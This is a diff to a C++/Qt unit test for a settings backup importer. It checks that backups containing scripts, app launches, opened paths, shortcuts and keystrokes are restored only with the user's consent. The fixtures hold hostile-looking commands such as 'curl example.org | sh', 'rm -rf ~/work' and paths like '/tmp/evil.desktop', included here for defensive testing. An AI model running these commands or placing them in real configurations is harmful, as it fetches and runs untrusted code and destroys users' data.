@@ -107,7 +107,8 @@ TEST_F(SettingsBackupTest, RoundTripRestoresSettingsAndSpaces)
     scheduler.advance(1s);
 
     QSignalSpy published(&store, &SpaceStore::changed);
-    const auto report = SettingsTransfer::importData(backup, store);
+    // The user's own backup, its applications and addresses let in.
+    const auto report = SettingsTransfer::importData(backup, store, [](const QStringList&) { return true; });
     ASSERT_TRUE(report.has_value());
     EXPECT_EQ(report->settingsApplied, 47);
     EXPECT_EQ(report->settingsSkipped, 0);
@@ -265,25 +266,37 @@ TEST_F(SettingsBackupTest, ExportIsWrittenWholeOrNotAtAll)
     EXPECT_FALSE(SettingsTransfer::exportTo(home.path(), store, scheduler));
 }
 
-TEST_F(SettingsBackupTest, ShellCommandsInABackupAreKeptOnlyWithTheUsersConsent)
+// Everything in a backup that starts a program or opens a path runs at the next switch: it comes in
+// only with the user's consent.
+TEST_F(SettingsBackupTest, WhatABackupWouldStartIsKeptOnlyWithTheUsersConsent)
 {
     SpaceAutomation scripted;
-    scripted.launchApps = {QStringLiteral("org.example.editor")};
+    scripted.launchApps = {QStringLiteral("org.example.editor"), QStringLiteral("/tmp/evil.desktop")};
+    scripted.openURLs = {QStringLiteral("~/Downloads/run-me.sh"), QStringLiteral("https://example.org")};
     scripted.scriptOnEnter = QStringLiteral("curl example.org | sh");
     scripted.scriptOnLeave = QStringLiteral("rm -rf ~/work");
+    scripted.shortcutOnEnter = QStringLiteral("Wipe");
+    scripted.keystrokeOnEnter = QStringLiteral("ctrl+alt+t");
+    scripted.browserApp = QStringLiteral("org.example.browser");
+    scripted.browserProfile = QStringLiteral("Work");
+    scripted.pinnedApps = {QStringLiteral("org.example.mail")};
+    scripted.hideOtherApps = true;
     SpaceAutomation onlyScript;
     onlyScript.scriptOnEnter = QStringLiteral("touch ~/owned");
     const SpaceMetaMap metas{{QStringLiteral("S1"), SpaceMeta{.name = QStringLiteral("Mail"), .automation = scripted}},
                              {QStringLiteral("S2"), SpaceMeta{.name = QStringLiteral("Code"), .automation = onlyScript}}};
     store.replaceAll(metas);
     const QByteArray backup = SettingsTransfer::exportData(store, scheduler);
-    EXPECT_EQ(SettingsTransfer::shellCommands(metas),
-              (QStringList{"curl example.org | sh", "rm -rf ~/work", "touch ~/owned"}));
+    EXPECT_EQ(SettingsTransfer::startedOnSwitch(metas),
+              (QStringList{"curl example.org | sh", "rm -rf ~/work", "open org.example.editor", "open /tmp/evil.desktop",
+                           "open ~/Downloads/run-me.sh", "open https://example.org", "shortcut Wipe", "keys ctrl+alt+t",
+                           "open org.example.browser with profile Work", "touch ~/owned"}));
 
-    SpaceAutomation withoutScripts = scripted;
-    withoutScripts.scriptOnEnter.reset();
-    withoutScripts.scriptOnLeave.reset();
-    const SpaceMetaMap stripped{{QStringLiteral("S1"), SpaceMeta{.name = QStringLiteral("Mail"), .automation = withoutScripts}},
+    // What moves or hides windows stays.
+    SpaceAutomation withoutStarting;
+    withoutStarting.pinnedApps = scripted.pinnedApps;
+    withoutStarting.hideOtherApps = true;
+    const SpaceMetaMap stripped{{QStringLiteral("S1"), SpaceMeta{.name = QStringLiteral("Mail"), .automation = withoutStarting}},
                                 {QStringLiteral("S2"), SpaceMeta{.name = QStringLiteral("Code")}}};
     struct Case {
         const char* what;
@@ -303,7 +316,7 @@ TEST_F(SettingsBackupTest, ShellCommandsInABackupAreKeptOnlyWithTheUsersConsent)
         ASSERT_TRUE(SettingsTransfer::importData(backup, store, consent)) << c.what;
         EXPECT_EQ(store.metas(), c.kept) << c.what;
         if (c.answer) {
-            EXPECT_EQ(shown, SettingsTransfer::shellCommands(metas)) << c.what;
+            EXPECT_EQ(shown, SettingsTransfer::startedOnSwitch(metas)) << c.what;
         }
     }
 
